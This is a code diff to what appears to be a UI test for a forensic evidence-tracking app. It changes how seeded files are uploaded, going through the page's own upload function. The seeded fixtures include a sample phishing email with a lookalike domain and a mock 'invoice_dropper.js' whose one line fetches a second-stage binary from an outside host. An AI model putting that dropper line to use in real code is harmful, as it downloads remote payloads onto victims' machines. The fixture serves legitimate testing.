@@ -29,11 +29,10 @@ try {
       ['phish_email.eml', 'communications', 'From: billing@secure-invoice-payments.xyz\nhttp://secure-invoice-payments.xyz/login\n'],
       ['invoice_dropper.js', 'malware', 'fetch("http://cdn-update-check.top/stage2.bin")\n'],
     ];
+    // Through the page's own upload, so the view shows each file's progress row.
     for (const [name, category, text] of files) {
-      const form = new FormData();
-      form.append('file', new File([text], name));
-      form.append('category', category);
-      await api('POST', '/api/evidence/upload', form);
+      document.getElementById('evidence-category').value = category;
+      await uploadFiles([new File([text], name, { lastModified: Date.UTC(2026, 2, 14, 9, 14) })]);
     }
   });
   await pageApi(page, 'POST', '/api/selectors', { value: 'admin', type: 'keyword', priority: 'high', description: 'Targeted account' });
